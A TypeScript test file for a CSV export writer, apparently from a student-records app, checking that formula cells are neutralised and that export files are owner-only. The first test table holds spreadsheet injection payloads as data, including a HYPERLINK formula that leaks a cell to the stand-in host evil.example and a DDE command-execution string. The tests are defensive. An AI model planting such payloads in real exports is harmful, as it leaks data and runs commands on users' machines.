import { mkdtempSync, readFileSync, rmSync, statSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import { csvField, toCsv, writePrivateFile } from './csvWriter';
import { readCsv } from './imports/csvFile';

describe('CSV cells a spreadsheet would run', () => {
  test.each([
    [
      '=HYPERLINK("http://evil.example/?leak="&B3,"x")',
      `"'=HYPERLINK(""http://evil.example/?leak=""&B3,""x"")"`,
    ],
    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
    ['-1+1', "'-1+1"],
    ['@SUM(1)', "'@SUM(1)"],
    ['=2+5', "'=2+5"],
    ['\t=1', "'\t=1"],
    ['\r=1', `"'\r=1"`],
  ])('%j is written as text: %s', (value, written) => {
    expect(csvField(value)).toBe(written);
  });

  test.each([
    ['Ishaan Iyer', 'Ishaan Iyer'],
    ["D'Souza, Anya", `"D'Souza, Anya"`],
    ['QB-2025-001', 'QB-2025-001'],
    ['95.5', '95.5'],
    ['', ''],
    ['a=b', 'a=b'],
  ])('%j is written as it is: %s', (value, written) => {
    expect(csvField(value)).toBe(written);
  });

  it('reads back as the neutralised text, one cell each', () => {
    const read = readCsv(
      Buffer.from(
        toCsv([
          ['name', 'admission_no'],
          ['=1+2', '@x,y'],
        ]),
      ),
    );
    expect(read.ok && read.table.rows.map((row) => row.values)).toEqual([["'=1+2", "'@x,y"]]);
  });
});

describe('an export file', () => {
  const dir = mkdtempSync(join(tmpdir(), 'quillbee-export-'));
  afterAll(() => rmSync(dir, { recursive: true, force: true }));

  test.each([
    ['a new file', false],
    ['a file that was readable by everyone', true],
  ])('is readable by its owner only: %s', async (_case, existed) => {
    const file = join(dir, `register-${String(existed)}.csv`);
    if (existed) writeFileSync(file, 'old and longer content', { mode: 0o644 });
    await writePrivateFile(file, 'a,b\r\n');
    expect(statSync(file).mode & 0o777).toBe(0o600);
    expect(readFileSync(file, 'utf8')).toBe('a,b\r\n');
  });
});
